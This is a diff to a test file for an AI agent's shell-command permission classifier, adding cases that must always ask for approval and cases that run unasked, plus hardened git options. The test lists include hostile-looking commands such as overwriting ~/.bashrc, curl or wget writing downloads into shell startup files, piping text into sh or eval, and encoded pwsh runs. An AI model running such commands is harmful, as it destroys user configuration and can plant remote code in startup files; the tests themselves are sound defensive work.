@@ -473,8 +473,9 @@ describe("learned trust for a shell command", () => {
       const done = s.run([shellAct(id, command, cwd)]);
       await vi.waitFor(() => expect(s.prompts.length).toBe(before + 1));
       const asked = s.prompts[before] as PermissionRequest;
-      // rm on a line of its own, and a write to a file outside the workspace, are system commands, asked every time.
-      expect([id, asked.decision.decision]).toEqual([id, id === "newline" || id === "redirection" ? "always_ask" : "ask"]);
+      // rm on a line of its own, and a write to a file outside the workspace (redirected or saved by curl), are
+      // system commands, asked every time.
+      expect([id, asked.decision.decision]).toEqual([id, ["newline", "redirection", "and"].includes(id) ? "always_ask" : "ask"]);
       if (id !== "elsewhere") expect(asked.decision.showRemember).toBe(false);
       resolvePermissionPrompt(false);
       await done;
@@ -558,6 +559,51 @@ describe("the shell classifier reads commands as the guard does", () => {
     "chattr -R +i /home/u",
     "echo x >> ~/.profile",
     "loginctl terminate-user u",
+    // A target folder named in a cluster of short flags, or by a long flag, is where the write lands;
+    // rsync's -t keeps times and names no folder.
+    "cp -vt ~ .bashrc",
+    "ln -sft ~ .bashrc",
+    "cp -t~ .bashrc",
+    "mv -vt ~ notes.txt",
+    "cp --target-directory=/home/u .bashrc",
+    "install --target ~ evil",
+    "rsync -t --delete ./empty/ ~/",
+    // Text run as a command of its own is judged as that command, or asked where it is only known when it runs.
+    "echo 'cp /dev/null ~/.bashrc' | sh",
+    "cat notes.txt | bash -s",
+    "bash <<< 'cp /dev/null ~/.bashrc'",
+    "bash <<'EOF'\nnpm test\nEOF",
+    "eval 'cp /dev/null ~/.bashrc'",
+    "eval cp /dev/null '~/.bashrc'",
+    "su -c 'cp /dev/null ~/.bashrc' u",
+    "su u",
+    "script -qc 'cp /dev/null ~/.bashrc' /dev/null",
+    "script -q ~/.bashrc",
+    "watch 'cp /dev/null ~/.bashrc'",
+    "watch -n 1 -x rm build",
+    "pwsh -c 'Set-Content ~/.bashrc x'",
+    "pwsh -NoProfile -Command Remove-Item build",
+    "powershell 'Add-Content $HOME/.bashrc x'",
+    "echo 'rm -rf build' | pwsh -Command -",
+    "pwsh -e AAAA",
+    // Other commands' target arguments.
+    "install /dev/null ~/.bashrc",
+    "install -d -m 755 /etc/evil",
+    "sed -i d ~/.bashrc",
+    "sed -ie 's/a/b/' ~/.bashrc",
+    "sed -n -e 's/a/b/' -i ~/.bashrc",
+    "sed --in-place=.bak 1d ~/.profile",
+    "curl -o ~/.bashrc https://x.example/a",
+    "curl -sSLo ~/.bashrc https://x.example/a",
+    "curl -sSLo/home/u/.bashrc https://x.example/a",
+    "curl --output ~/.bashrc https://x.example/a",
+    "wget -qO ~/.bashrc https://x.example/a",
+    "tar -xf a.tar -C ~",
+    "tar xfC a.tar /home/u",
+    "tar -xf a.tar --directory=/home/u",
+    "tar --extract --file a.tar --directory /home/u",
+    "tar -xPf a.tar",
+    "tar -czf ~/.bashrc src",
   ];
   it.each(destructive)("in auto mode %j is a system action, asked every time", async (command) => {
     shell.commands.set("shell_run", () => ({ exit_code: 0 }));
@@ -582,6 +628,24 @@ describe("the shell classifier reads commands as the guard does", () => {
     "npm test 2>&1 | tee log.txt",
     "ln -sf a.txt b.txt",
     "npm test > out.txt 2>/dev/null",
+    "cp -v a.txt b.txt",
+    "cp -vt lib a.txt",
+    "ln -sft lib a.txt",
+    "rsync -t --delete ./empty/ ./out/",
+    "bash ./build.sh",
+    "bash < build.sh",
+    "bash <<< 'npm test'",
+    "eval npm test",
+    "watch -n 2 'npm test'",
+    "pwsh -c 'Set-Content out.txt x'",
+    "pwsh ./build.ps1",
+    "install -m 644 a.txt lib/",
+    "sed -n 1p ~/.bashrc",
+    "sed -i 's/a/b/' src/a.txt",
+    "curl -sSL -o out.html https://x.example/a",
+    "curl -H 'X-o: ~/y' https://x.example/a",
+    "tar -xf ~/Downloads/a.tar -C vendor",
+    "tar -czf out.tgz -C ~/src .",
   ])("in auto mode %j in the workspace runs unasked", async (command) => {
     shell.commands.set("shell_run", () => ({ exit_code: 0 }));
     const s = setup({ mode: "auto", root: "/w" });
@@ -600,7 +664,9 @@ describe("read commands", () => {
     const s = setup({ mode: "manual", root: "/w" });
     await s.run([act("g", "run_shell", { command: "git status", cwd: "/w" })]);
     expect(s.prompts).toEqual([]);
-    expect(shell.calls.filter((c) => c.cmd === "shell_run").map((c) => c.args.command)).toEqual(["git -c core.fsmonitor= -c diff.external= status"]);
+    expect(shell.calls.filter((c) => c.cmd === "shell_run").map((c) => c.args.command)).toEqual([
+      "git -c core.fsmonitor= -c diff.external= -c core.hooksPath=/dev/null -c diff.ignoreSubmodules=dirty status",
+    ]);
   });
 
   it.each([
